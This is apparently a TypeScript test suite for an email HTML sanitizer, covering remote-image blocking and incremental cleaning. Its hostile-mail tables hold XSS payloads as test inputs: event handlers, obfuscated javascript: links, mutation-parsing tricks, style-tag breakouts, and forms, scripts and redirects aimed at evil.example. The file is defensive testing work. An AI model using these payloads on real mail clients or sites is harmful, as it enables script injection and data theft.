/*
 * Runs hostile and ordinary messages through the sanitizer and reads the result back as parsed
 * elements, to check what survives, what is removed and how many remote addresses are counted as
 * blocked. The same rule tables run against the one-call cleaning and against the stepwise one, so
 * both must agree on text and count. Later suites look at the stepwise cleaning itself: what its
 * target holds at each pause, how deadlines and stopping act, and how a long message is shown from
 * its top first. The whole cleaning serves there as the reference for the final result.
 */
import { describe, expect, it, vi } from 'vitest';
import { buildMailDocument } from './mailDocument';
import {
  LINK_REL,
  sanitizeMailHtml,
  startMailCleaning,
  warmUpCleaning,
  type SanitizedMail,
} from './sanitizeMailHtml';

/** Parses the cleaned fragment the way the frame will show it. */
function parse(html: string): HTMLElement {
  // Parsing the output a second time matters: markup that looked like plain text in the string may
  // turn into elements here, and the checks must see those.
  const holder = document.createElement('div');
  holder.innerHTML = html;
  return holder;
}

function allAttributes(root: HTMLElement): Attr[] {
  // The selector matches descendants, so the holder's own attributes are left out.
  return Array.from(root.querySelectorAll('*')).flatMap((el) => Array.from(el.attributes));
}

/** Anything in the output that could still reach another machine. */
function remoteTraces(html: string): string[] {
  const root = parse(html);
  const traces: string[] = [];
  for (const attr of allAttributes(root)) {
    // A link's address loads nothing until it is pressed, so it may stay remote. The exception
    // holds for "a" alone: a remote href on another element is reported.
    if (attr.name === 'href' && attr.ownerElement?.localName === 'a') continue;
    // Broader than the sanitizer's own test: "http:" or two backslashes anywhere in a value count,
    // whatever the attribute, so even a title that quotes a web address would be reported. "//"
    // counts at the start only.
    if (/(?:https?:|^\s*\/\/|\\\\)/i.test(attr.value)) traces.push(`${attr.name}=${attr.value}`);
  }
  for (const sheet of Array.from(root.querySelectorAll('style'))) {
    // Imports are reported whatever their address, while url( is reported only for a remote one,
    // so a data: picture in a style block passes.
    if (/@import|url\(\s*["']?\s*(?:https?:)?[/\\]{2}/i.test(sheet.textContent ?? ''))
      traces.push(sheet.textContent ?? '');
  }
  return traces;
}

/** The same cleaning as the frame's, in the smallest pieces and one piece per step. */
function inPieces(html: string, imagesAllowed: boolean, topCharacters?: number): SanitizedMail {
  // A document made this way has no window: pictures put in it are not fetched and handlers do not
  // run while the pieces arrive.
  const holder = document.implementation.createHTMLDocument('').body;
  // Piece size 0 asks for the smallest pieces. When topCharacters is left out it is passed as
  // undefined, which for a parameter is the same as not giving it.
  const cleaning = startMailCleaning(html, imagesAllowed, 0, topCharacters);
  // The deadline 0 has long passed, so a step does as little as it can before it returns; true
  // means that no work is left. The target is given only afterwards here, whereas stepsOf gives it
  // before the first step.
  while (!cleaning.step(0));
  cleaning.moveInto(holder);
  return { html: holder.innerHTML, blocked: cleaning.blocked() };
}

/**
 * Each entry has the same shape, so the suites below run unchanged on all three. The shift halves
 * the length and rounds down: a message of 61 characters is cut after 30, wherever that falls.
 */
const CLEANERS: [string, (html: string, imagesAllowed: boolean) => SanitizedMail][] = [
  ['sanitizeMailHtml', sanitizeMailHtml],
  ['cleaning in pieces', inPieces],
  // Its first half parsed alone, cut anywhere: inside a tag, an attribute, a style block, a text.
  ['cleaning from a top cut short', (html, imagesAllowed) => inPieces(html, imagesAllowed, html.length >> 1)],
];

describe.each(CLEANERS)('%s: the blocking rules', (_name, clean) => {
  // The number counts attributes, not pictures: src and srcset on one image give 2, while a srcset
  // with one local and one remote candidate gives 1. "&#9;" becomes a real tab once the markup is
  // parsed, so the scheme is broken in the attribute value and must still be recognised.
  it.each<[string, string, number]>([
    ['remote src', '<img src="https://t.example/p.gif" alt="x">', 1],
    ['plain http src', '<img src="http://t.example/p.gif">', 1],
    ['protocol-relative src', '<img src="//t.example/p.gif">', 1],
    ['mixed case and spaces', '<img src="  HtTpS://t.example/p.gif  ">', 1],
    ['table background', '<table background="https://t.example/bg.png"><tr><td>x</td></tr></table>', 1],
    ['cell background', '<table><tr><td background="//t.example/bg.png">x</td></tr></table>', 1],
    ['srcset list', '<img srcset="a.png 1x, https://t.example/b.png 2x">', 1],
    ['src and srcset on one image', '<img src="https://t.example/a" srcset="https://t.example/b 2x">', 2],
    ['picture source', '<picture><source srcset="https://t.example/a.webp"><img src="x.png"></picture>', 1],
    ['tab hidden in the scheme', '<img src="ht&#9;tps://t.example/p.gif">', 1],
    ['backslashes as slashes', '<img src="\\\\t.example\\p.gif">', 1],
    ['two remote images', '<p><img src="https://a.example/1"><img src="https://b.example/2"></p>', 2],
  ])('%s is removed and counted', (_case, html, count) => {
    const { html: out, blocked } = clean(html, false);
    expect(blocked).toBe(count);
    expect(remoteTraces(out)).toEqual([]);
  });

  it.each<[string, string]>([
    ['data image', '<img src="data:image/png;base64,iVBORw0KGgo=">'],
    ['data style url', '<p style="background-image:url(data:image/png;base64,AAAA)">x</p>'],
  ])('%s stays and is not counted', (_case, html) => {
    const { html: out, blocked } = clean(html, false);
    expect(blocked).toBe(0);
    // Comparing with the output for allowed pictures shows that blocking leaves inline data
    // untouched, without writing down how the sanitizer spells the markup.
    expect(out).toBe(clean(html, true).html);
  });

  it.each([
    ['relative image', '<img src="images/logo.png" alt="logo">'],
    ['cid image', '<img src="cid:part1@example" alt="logo">'],
    ['relative srcset', '<img srcset="a.png 1x, b.png 2x" alt="logo">'],
    ['root-relative background', '<img background="/api/logout" alt="logo">'],
  ])('drops a %s, which could never show, without counting it', (_case, html) => {
    // Both choices are tried because allowing pictures must not bring these back: a relative
    // address would resolve against the application, so "/api/logout" would become a request to
    // it.
    for (const allowed of [false, true]) {
      const { html: out, blocked } = clean(html, allowed);
      expect(blocked).toBe(0);
      // The exact string shows that the attribute is gone altogether, not left behind empty.
      expect(out).toBe('<img alt="logo">');
    }
  });

  it.each<[string, string, string]>([
    ['relative address', '<p style="background: url(images/bg.png)">x</p>', 'background: none'],
    ['root-relative address', '<p style="background:url(\'/api/logout\') red">x</p>', 'background:none red'],
    ['cid address', '<p style="background-image:url(cid:part1@example)">x</p>', 'background-image:none'],
    [
      'data address beside a relative one',
      '<p style="background:url(data:image/png;base64,AAAA), url(x.png)">x</p>',
      'background:url(data:image/png;base64,AAAA), none',
    ],
  ])('rewrites a style url( with a %s to none without counting it', (_case, html, style) => {
    // Only the url( call itself is replaced, up to its closing parenthesis, so the rest of the
    // declaration stands: "url('/api/logout') red" becomes "none red". The comma inside the data:
    // address does not split it.
    for (const allowed of [false, true]) {
      const { html: out, blocked } = clean(html, allowed);
      expect(blocked).toBe(0);
      expect(parse(out).querySelector('p')?.getAttribute('style')).toBe(style);
    }
  });

  it('drops the relative url( of a style block whatever the choice, counting only remote ones', () => {
    // One relative and one remote address in the same sheet: with pictures refused both become
    // none but the count is 1; with pictures allowed the remote one stays, the relative one still
    // goes and the count is 0.
    const sheet = '.a { background: url(/api/logout) } .b { background: url(https://t.example/b.png) }';
    const blocked = clean(`<style>${sheet}</style>`, false);
    expect(parse(blocked.html).querySelector('style')?.textContent).toBe(
      '.a { background: none } .b { background: none }',
    );
    expect(blocked.blocked).toBe(1);
    const allowed = clean(`<style>${sheet}</style>`, true);
    expect(parse(allowed.html).querySelector('style')?.textContent).toBe(
      '.a { background: none } .b { background: url(https://t.example/b.png) }',
    );
    expect(allowed.blocked).toBe(0);
  });

  it('removes audio and video, which never load in the frame', () => {
    const { html, blocked } = clean(
      '<video poster="https://t.example/p.jpg" src="https://t.example/v.mp4">Vidéo</video><audio src="a.mp3"></audio>',
      true,
    );
    // The text inside the video element goes with it, unlike the text of a removed form or button,
    // which stays.
    expect(html).toBe('');
    expect(blocked).toBe(0);
  });

  it('keeps a data image in place', () => {
    const { html } = clean('<img src="data:image/png;base64,iVBORw0KGgo=">', false);
    expect(parse(html).querySelector('img')?.getAttribute('src')).toBe('data:image/png;base64,iVBORw0KGgo=');
  });

  it.each<[string, string]>([
    [
      'https url in capitals after spaces and an apostrophe',
      "background:url(  ' HTTPS://T.EXAMPLE/bg.png' )",
    ],
    ['double-quoted protocol-relative url', 'background-image: url("//t.example/bg.png")'],
    ['upper-case URL( function', 'background: URL(https://t.example/bg.png) no-repeat'],
  ])('a style with a %s is rewritten to none and counted', (_case, style) => {
    // The double quotes are written as entities because the style sits in a double-quoted
    // attribute; a bare one would end the attribute early and the case would test a shorter style.
    const { html, blocked } = clean(`<div style="${style.replace(/"/g, '&quot;')}">x</div>`, false);
    expect(blocked).toBe(1);
    const kept = parse(html).querySelector('div')?.getAttribute('style') ?? '';
    expect(kept).not.toMatch(/url\(/i);
    expect(kept).toContain('none');
  });

  // Two of the three addresses are remote and "b.png" is relative. All become none, yet the count
  // is 1, since the attribute is the unit and not the url( call.
  it('rewrites every url( of a style but counts the attribute once', () => {
    const style = 'background:url(https://a.example/1.png), url(b.png); list-style-image: url(//c.example/x)';
    const { html, blocked } = clean(`<div style="${style}">x</div>`, false);
    expect(blocked).toBe(1);
    expect(parse(html).querySelector('div')?.getAttribute('style')).toBe(
      'background:none, none; list-style-image: none',
    );
  });

  it('never counts or removes the web address of a link', () => {
    const { html, blocked } = clean('<a href="https://shop.example/offre">Offre</a>', false);
    expect(blocked).toBe(0);
    const link = parse(html).querySelector('a');
    expect(link?.getAttribute('href')).toBe('https://shop.example/offre');
    expect(link?.getAttribute('target')).toBe('_blank');
    expect(link?.getAttribute('rel')).toBe(LINK_REL);
  });

  it('neither removes nor counts anything for being remote once images are allowed', () => {
    const html =
      '<img src="https://t.example/a.png" srcset="https://t.example/b.png 2x">' +
      '<td background="//t.example/c.png"></td><div style="background:url(https://t.example/d.png)">x</div>';
    const result = clean(html, true);
    expect(result.blocked).toBe(0);
    const root = parse(result.html);
    expect(root.querySelector('img')?.getAttribute('src')).toBe('https://t.example/a.png');
    expect(root.querySelector('img')?.getAttribute('srcset')).toBe('https://t.example/b.png 2x');
    expect(root.querySelector('div')?.getAttribute('style')).toContain('url(https://t.example/d.png)');
  });

  it('gives links target _blank and rel noopener noreferrer whatever they said', () => {
    const { html } = clean(
      '<a href="mailto:a@b.example" target="_top" rel="opener">m</a><a>no href</a>',
      false,
    );
    // The second link has no href and is held to the same values, so the rule may not depend on
    // there being an address.
    for (const link of Array.from(parse(html).querySelectorAll('a'))) {
      expect(link.getAttribute('target')).toBe('_blank');
      expect(link.getAttribute('rel')).toBe('noopener noreferrer');
    }
  });

  it('gives image-map areas the same target and rel as links', () => {
    // An area opens a page just as a link does, and "_self" would load that page inside the frame
    // if it were kept.
    const { html } = clean(
      '<img src="data:image/png;base64,AAAA" usemap="#m"><map name="m">' +
        '<area shape="rect" coords="0,0,10,10" href="https://sender.example/page" target="_self"></map>',
      false,
    );
    const area = parse(html).querySelector('area');
    expect(area?.getAttribute('href')).toBe('https://sender.example/page');
    expect(area?.getAttribute('target')).toBe('_blank');
    expect(area?.getAttribute('rel')).toBe(LINK_REL);
  });

  it('gives the same result for the same pair, and a different one per imagesAllowed', () => {
    const html = '<p>Cache <img src="https://t.example/x.png"></p>';
    const first = clean(html, false);
    // The repeated call guards against state carried from one cleaning to the next, such as a
    // count that is not set back to 0 or a choice that sticks. The call for allowed pictures comes
    // in between the two kinds of result for the same reason.
    expect(clean(html, false)).toEqual(first);
    const allowed = clean(html, true);
    expect(allowed).not.toEqual(first);
    expect(allowed.blocked).toBe(0);
    expect(first.blocked).toBe(1);
  });
});

describe.each(CLEANERS)('%s: hostile mail', (_name, clean) => {
  // Besides plain scripts, the list holds markup that reads differently on a second parse, such as
  // the noscript, comment and mathml cases, and addresses that hide their scheme:
  // "jav&#x09;ascript:" decodes to a tab inside the word, which a browser ignores when it reads
  // the address.
  const hostile: [string, string][] = [
    ['script tag', '<p>a</p><script>alert(1)</script><p>b</p>'],
    ['upper-case script', '<SCRIPT SRC=//evil.example/x.js></SCRIPT>'],
    ['script split by malformed markup', '<scr<script>ipt>alert(1)</scr</script>ipt>'],
    ['unclosed script', '<p>x<script>alert(1)'],
    ['event handlers', '<img src=x onerror=alert(1)><body onload=alert(1)><div onclick="alert(1)">x</div>'],
    ['mixed-case handler', '<a href="#" OnMouseOver="alert(1)">x</a>'],
    ['handler without quotes or spaces', '<img/src="x"/onerror=alert(1)>'],
    ['javascript link', '<a href="javascript:alert(1)">x</a>'],
    [
      'javascript link with entities',
      '<a href="jav&#x09;ascript:alert(1)">x</a><a href="&#106;avascript:alert(1)">y</a>',
    ],
    ['javascript link in capitals with spaces', '<a href="  JaVaScRiPt:alert(1)">x</a>'],
    ['data html link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>'],
    ['vbscript link', '<a href="vbscript:msgbox(1)">x</a>'],
    [
      'svg with script',
      '<svg><script>alert(1)</script><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>',
    ],
    [
      'svg onload',
      '<svg onload=alert(1)></svg><svg><animate onbegin=alert(1) attributeName=x></animate></svg>',
    ],
    ['svg image loading a remote picture', '<svg><image href="https://t.example/p.png"/></svg>'],
    [
      'mathml tricks',
      '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>',
    ],
    ['mathml link', '<math href="javascript:alert(1)"><mi>x</mi></math>'],
    ['base element', '<base href="https://evil.example/"><a href="/login">x</a>'],
    ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
    ['meta csp override', '<meta http-equiv="Content-Security-Policy" content="default-src *">'],
    ['stylesheet link', '<link rel="stylesheet" href="https://evil.example/x.css">'],
    [
      'iframes and objects',
      '<iframe src="https://evil.example"></iframe><frame src=x><object data="x.swf"></object><embed src="x.swf">',
    ],
    ['srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe><div srcdoc="x">y</div>'],
    [
      'forms',
      '<form action="https://evil.example/steal"><input name=p><button formaction="https://evil.example">ok</button><textarea></textarea><select><option>1</option></select></form>',
    ],
    [
      'noscript parsing differential',
      '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>',
    ],
    ['template content', '<template><script>alert(1)</script><img src=x onerror=alert(1)></template>'],
    ['comment breakout', '<!--><img src=x onerror=alert(1)>-->'],
    [
      'style block loading remote content',
      '<style>@import "https://evil.example/x.css"; p{background:url( //t.example/x.png )}</style><p>x</p>',
    ],
    ['style tag breakout', '<style></style><img src=x onerror=alert(1)></style>'],
    [
      'full document',
      '<!doctype html><html><head><title>t</title><script>alert(1)</script></head><body onload="alert(1)"><p>hi</p></body></html>',
    ],
  ];

  it.each(hostile)('%s: no script, no handler, no script address', (_case, html) => {
    const { html: out } = clean(html, false);
    const root = parse(out);
    // The style element is missing from this list on purpose of the rule: a message keeps its own
    // style blocks, and their content is checked by remoteTraces below.
    expect(
      root.querySelector(
        'script, svg, math, iframe, frame, object, embed, base, meta, link, form, input, button, textarea, select',
      ),
    ).toBeNull();
    // The string is searched as well as the tree, since a script tag left inside an attribute or a
    // text would not show up as an element.
    expect(out).not.toMatch(/<script/i);
    expect(out).not.toMatch(/alert\(1\)<\/script/i);
    // Handlers are caught by their "on" prefix, so one that the cases do not name would fail too.
    // The value test covers all attributes, not just href and src.
    for (const attr of allAttributes(root)) {
      expect(attr.name).not.toMatch(/^on/i);
      expect(attr.name).not.toMatch(/^(action|formaction|srcdoc)$/i);
      expect(attr.value).not.toMatch(/^\s*(javascript|vbscript|data:text\/html)/i);
    }
    expect(remoteTraces(out)).toEqual([]);
  });

  // A style block whose own rewriting (imports, remote fonts, url) would forge its closing tag.
  const payloads: [string, string][] = [
    ['image with a handler', '<img src=x onerror=alert(1)>'],
    ['meta refresh', '<meta http-equiv=refresh content="0;url=https://evil.example/">'],
    ['form', '<form action=https://evil.example/steal><input name=p><button>ok</button></form>'],
    ['javascript link', '<a href="javascript:alert(1)">lien</a>'],
    ['iframe with srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
    ['svg with a handler', '<svg onload=alert(1)><circle r=5 /></svg>'],
    ['base element', '<base href="https://evil.example/">'],
    ['script', '<script>alert(1)</script>'],
  ];
  // Every "<" of the payload is hidden behind a rule that the rewrite removes.
  const breakers: [string, string][] = [
    ['import', '<@import;'],
    ['import in capitals', '<@IMPORT "x.css";'],
    ['import with an address', '<@import url(//evil.example/x.css) screen;'],
    ['remote font face', '<@font-face{src:url(//evil.example/f.woff)}'],
  ];
  const mutations = breakers.flatMap(([breaker, hidden]) =>
    payloads.map(([payload, markup]) => [
      `${payload} after a forged end (${breaker})`,
      `<style>${hidden}/style>${markup.replaceAll('<', hidden)}</style>`,
    ]),
  );

  it.each(mutations)('%s stays text inside the frame', (_case, html) => {
    // Imports and remote fonts are taken out with either choice, so the forged end could appear in
    // both.
    for (const allowed of [false, true]) {
      const { html: out } = clean(html, allowed);
      // Read back exactly as the frame reads its document.
      const frame = new DOMParser().parseFromString(buildMailDocument(out, allowed), 'text/html');
      // The payload must not have become an element anywhere in the body. An empty list passes as
      // well, so dropping the whole style block would also satisfy this.
      const elements = Array.from(frame.body.querySelectorAll('*')).map((el) => el.localName);
      expect(elements.every((name) => name === 'style')).toBe(true);
      // Two closing style tags in the output would mean that the first one ended the block early;
      // "[^]" matches line breaks too, so distance between them does not hide the second.
      expect(out).not.toMatch(/<\/style[^>]*>[^]*<\/style/i);
    }
  });

  it('keeps the text of a removed button or form but nothing of a script', () => {
    const { html } = clean('<form><button>Valider</button></form><script>var secret = 1;</script>', false);
    expect(parse(html).textContent).toBe('Valider');
  });

  it('removes every data attribute', () => {
    const { html } = clean('<div data-track="1" DATA-ID="2" data-x-y="3" title="t">x</div>', false);
    const div = parse(html).querySelector('div');
    // The parser lowers attribute names, so "DATA-ID" arrives as "data-id". The title that stays
    // shows that the attributes are not simply all removed.
    expect(Array.from(div?.attributes ?? []).map((a) => a.name)).toEqual(['title']);
  });

  it("keeps the message's own style block but drops its imports, which could never load", () => {
    // Pictures are allowed here, and the imports and the remote font F still go, because that
    // choice does not cover them. G stays since its source is inline data. Nothing is counted:
    // these rules would not load with any choice.
    const { html, blocked } = clean(
      '<html><head><style>@import url("https://evil.example/x.css"); @IMPORT \'//evil.example/y.css\';' +
        ' @font-face { font-family: F; src: url(https://evil.example/f.woff2) format("woff2") }' +
        ' @font-face { font-family: G; src: url(data:font/woff2;base64,AAAA) }' +
        ' p { color: #123456 }</style></head><body><p>x</p></body></html>',
      true,
    );
    const root = parse(html);
    const sheet = root.querySelector('style')?.textContent ?? '';
    expect(sheet).toContain('color: #123456');
    expect(sheet).not.toMatch(/import|evil/i);
    expect(sheet).toContain('font-family: G');
    expect(root.querySelector('p')?.textContent).toBe('x');
    expect(blocked).toBe(0);
  });

  it('rewrites the remote url( of a style block while images are blocked, counting the block once', () => {
    // Two remote addresses in two spellings, one inline picture and an escaped quotation mark. The
    // escape must come out as written, because a changed backslash would alter what the page
    // shows.
    const sheet =
      '.a { background: url(https://t.example/a.png) } .b { background-image: URL( "//t.example/b.png" ) }' +
      ' .c { background: url(data:image/png;base64,AAAA) } .d { content: "\\201C" }';
    const blockedResult = clean(`<style>${sheet}</style><p class="a">x</p>`, false);
    expect(blockedResult.blocked).toBe(1);
    const kept = parse(blockedResult.html).querySelector('style')?.textContent ?? '';
    expect(kept).not.toMatch(/t\.example/);
    expect(kept).toContain('url(data:image/png;base64,AAAA)');
    expect(kept).toContain('"\\201C"');

    const allowed = clean(`<style>${sheet}</style><p class="a">x</p>`, true);
    expect(allowed.blocked).toBe(0);
    // With pictures allowed there is nothing to rewrite, so the sheet must come back character for
    // character.
    expect(parse(allowed.html).querySelector('style')?.textContent).toBe(sheet);
  });

  it('counts remote pictures hidden among hostile markup exactly once each', () => {
    const html =
      '<div><IMG SRC="HTTPS://t.example/1.gif" onerror="alert(1)"><img src="//t.example/2.gif">' +
      '<svg><image href="https://t.example/3.png"/></svg>' +
      '<p style="background:url(\'https://t.example/4.png\')" onclick="x()">' +
      '<a href="https://ok.example"><img srcset="https://t.example/5.png 1x, /local.png 2x"></a>';
    const { html: out, blocked } = clean(html, false);
    // Four of the remote pictures count: the two src, the style and the srcset. The svg picture
    // goes with its element and adds nothing, and neither does the address of the link.
    expect(blocked).toBe(4);
    expect(remoteTraces(out)).toEqual([]);
  });

  it('empties a body made only of removed elements', () => {
    expect(clean('<script>x</script><svg></svg><meta charset="x">', false).html).toBe('');
  });
});

describe('startMailCleaning: a message cleaned piece by piece', () => {
  const cell = (i: number) =>
    `<td style="padding:4px"><a href="https://shop.example/${i}" onclick="alert(1)"><img src="https://t.example/${i}.png"></a>` +
    `<form action="https://evil.example"><input name="p${i}"></form><script>alert(${i})</script><p>Article ${i}</p></td>`;
  // Three neighbouring cells: row(3) holds articles 3, 4 and 5. The letter has six rows, so 18
  // remote pictures, and its style block adds one more blocked item: 19 in all.
  const row = (from: number) => `<tr>${[0, 1, 2].map((k) => cell(from + k)).join('')}</tr>`;
  const letter =
    '<style>p { color: red; background: url(https://t.example/bg.png) }</style>' +
    `<center><table><tbody>${Array.from({ length: 6 }, (_, i) => row(i * 3)).join('')}</tbody></table></center>` +
    '<div onmouseover="alert(1)"><svg><script>alert(1)</script></svg>fin</div>';

  function stepsOf(html: string, pieceElements: number) {
    const holder = document.implementation.createHTMLDocument('').body;
    const cleaning = startMailCleaning(html, false, pieceElements);
    // The target is given before the first step, so every pause leaves in it what a reader would
    // see at that moment; seen keeps those states, without the finished one.
    cleaning.moveInto(holder);
    const seen: string[] = [];
    while (!cleaning.step(0)) seen.push(holder.innerHTML);
    return { holder, cleaning, seen };
  }

  it('ends with what the whole cleaning gives, at any piece size', () => {
    const whole = sanitizeMailHtml(letter, false);
    // From one extreme to the other: 0 gives the smallest pieces, while 10 000 is far more than
    // the elements of this letter.
    for (const size of [0, 5, 50, 10_000]) {
      const { holder, cleaning } = stepsOf(letter, size);
      expect(holder.innerHTML).toBe(whole.html);
      expect(cleaning.blocked()).toBe(whole.blocked);
    }
  });

  it('has only cleaned nodes in its target at every pause', () => {
    const { seen } = stepsOf(letter, 5);
    // Without this the loop below could pass on an empty list, and a cleaning that ran through in
    // one step would look correct.
    expect(seen.length).toBeGreaterThan(20);
    for (const shown of seen) {
      // Each paused state is parsed afresh, so a half-built table or list is judged on the markup
      // it would give at that moment.
      const root = parse(shown);
      expect(root.querySelector('script, form, input, svg')).toBeNull();
      expect(allAttributes(root).filter((attr) => /^on|^action$/i.test(attr.name))).toEqual([]);
      expect(remoteTraces(shown)).toEqual([]);
    }
  });

  it('goes past its deadline, up to the later one, until something that shows is in', () => {
    // What comes first in this message has nothing to see: a meta, a title and a style block, with
    // line breaks between them. A step that stopped there would leave the view blank.
    const head = '<meta charset="utf-8"><title>Lettre</title>\n<style>p { color: red }</style>\n';
    const top = (latest: number) => {
      const holder = document.implementation.createHTMLDocument('').body;
      const cleaning = startMailCleaning(head + letter, false, 5);
      cleaning.moveInto(holder);
      // The first deadline has passed from the start, so how far this step goes depends on latest
      // alone. False shows that work remains with either value.
      expect(cleaning.step(0, latest)).toBe(false);
      return holder;
    };
    // Without a later deadline one piece goes in: here the head's first leftover, nothing to see.
    expect(top(0).textContent?.trim()).toBe('');
    // With Infinity no clock can end the step, so it returns because something visible went in.
    // The last word of the letter is still absent, which shows that it did not run on to the end.
    const holder = top(Infinity);
    expect(holder.querySelector('table, tr, td, a, img, p')).not.toBeNull();
    // And it stops at the first piece that shows, far from the end.
    expect(holder.textContent).not.toContain('fin');
  });

  it('puts nothing more in its target once stopped', () => {
    const holder = document.implementation.createHTMLDocument('').body;
    const cleaning = startMailCleaning(letter, false, 5);
    // One step is done before there is a target, so the cleaning must hold its first piece until
    // moveInto takes it.
    expect(cleaning.step(0)).toBe(false);
    cleaning.moveInto(holder);
    const shown = holder.innerHTML;
    cleaning.stop();
    // After stop, true means that no more work will come, not that the message is complete: the
    // target keeps just what it had, even with an endless deadline.
    expect(cleaning.step(Infinity)).toBe(true);
    expect(holder.innerHTML).toBe(shown);
  });
});

describe('startMailCleaning: a long message shown from its top before it is all parsed', () => {
  // Text the parser moves before a table, formatting it nests again, a style block, hostile parts.
  const letter =
    '<style>p { color: red; background: url(https://t.example/bg.png) }</style>' +
    '<div><table><tr><td><b>Gras <i>penché</b> suite</i><img src="https://t.example/1.png"></td></tr>' +
    'Texte déplacé avant le tableau<tr><td onclick="alert(1)"><a href="https://shop.example">Lien</a></td></tr></table>' +
    '<p>Un <b>paragraphe<p>coupé</b> en deux</p><form><input value="x"></form><script>alert(2)</script>' +
    '<!-- un commentaire --><ul><li>un</li><li style="background:url(//t.example/2.png)">deux</li></ul></div>' +
    '<p>Fin &amp; signature</p>';
  // Computed once as the reference, since it does not depend on where the top is cut.
  const whole = sanitizeMailHtml(letter, false);

  it('ends with what the whole cleaning gives, wherever the top is cut, with only cleaned nodes shown', () => {
    // Every 120 characters, and inside each part that the parser treats its own way.
    const marks = [
      'url(',
      'Gras',
      'penché',
      'suite',
      'déplacé',
      'onclick',
      'paragraphe',
      'coupé',
      'alert(2',
      'commentaire',
      'deux',
      '&amp;',
    ];
    // The regular cuts are 1, 121, 241 and so on, as a fractional length is rounded down. The
    // others fall two characters into the first occurrence of each mark: "onclick" is cut after
    // "on". A mark that is no longer in the letter would give -1 + 2 = 1 and silently repeat the
    // first cut, so keep the two in step.
    const cuts = [
      ...Array.from({ length: letter.length / 120 }, (_, i) => 1 + i * 120),
      ...marks.map((mark) => letter.indexOf(mark) + 2),
    ];
    for (const cut of cuts) {
      const holder = document.implementation.createHTMLDocument('').body;
      // Odd cuts use the smallest pieces and even ones size 3. All the regular cuts are odd, so
      // size 3 comes from the marks alone.
      const cleaning = startMailCleaning(letter, false, cut % 2 ? 0 : 3, cut);
      cleaning.moveInto(holder);
      while (!cleaning.step(0)) {
        expect(holder.querySelector('script, form, input')).toBeNull();
        expect(allAttributes(holder).filter((attr) => /^on/i.test(attr.name))).toEqual([]);
        // The remote pictures and styles of the letter share this host, so its name must not
        // appear at any pause, not even before the top gives way to the whole message.
        expect(holder.innerHTML).not.toMatch(/t\.example/);
      }
      // The cut stands in both arrays so that a failure names the position that caused it.
      expect([cut, holder.innerHTML]).toEqual([cut, whole.html]);
      expect(cleaning.blocked()).toBe(whole.blocked);
    }
  });

  it('shows the top in its first step and parses the whole message only in the next one', () => {
    const rows = Array.from({ length: 60 }, (_, i) => `<tr><td><p>Article ${i}</p></td></tr>`).join('');
    // Sixty rows and a closing paragraph make 61 paragraphs, the number expected once the message
    // is complete; 400 characters reach only the first few rows.
    const html = `<table>${rows}</table><p>Fin</p>`;
    // The spy still calls the real parser and merely records the texts. Its name hides the parse
    // helper inside this test.
    const parse = vi.spyOn(DOMParser.prototype, 'parseFromString');
    try {
      const holder = document.implementation.createHTMLDocument('').body;
      const cleaning = startMailCleaning(html, false, 5, 400);
      cleaning.moveInto(holder);
      // Even an endless deadline does not carry the first step past the top: it returns false so
      // that the top can be drawn before the long parse begins.
      expect(cleaning.step(Infinity)).toBe(false);
      // Only the top was parsed (the sanitizer parses its own small documents too).
      expect(parse.mock.calls.map(([text]) => text.length).filter((n) => n > 300)).toEqual([417]);
      expect(holder.textContent).toContain('Article 0');
      expect(holder.textContent).not.toContain('Article 59');
      // Taken before the next step, because the holder keeps changing.
      const top = holder.querySelectorAll('p').length;
      expect(cleaning.step(Infinity)).toBe(true);
      // Exactly 61, so the paragraphs already shown from the top are not there twice once the
      // whole message is in.
      expect(holder.querySelectorAll('p')).toHaveLength(61);
      expect(holder.innerHTML).toBe(sanitizeMailHtml(html, false).html);
      expect(top).toBeGreaterThan(0);
    } finally {
      // The spy sits on the shared prototype, so it must come off even when an expectation fails,
      // or later tests would run through it.
      parse.mockRestore();
    }
  });
});

describe('warmUpCleaning', () => {
  it('leaves the cleaning that takes its purifier its own choice and count', () => {
    const image = '<img src="https://t.example/a.png" alt="">';
    // The work is in the call itself: it is repeated until it returns a falsy value, so the
    // warm-up is over before the first cleaning.
    while (warmUpCleaning());
    // The two cleanings take opposite choices in turn. A choice or a count left by the warm-up
    // would show in the first, and one left by the first in the second, which must count its two
    // pictures and no more.
    expect(sanitizeMailHtml(image, true)).toEqual({ html: image, blocked: 0 });
    const blocked = sanitizeMailHtml(`${image}${image}`, false);
    expect(blocked.blocked).toBe(2);
    expect(blocked.html).not.toContain('t.example');
  });
});
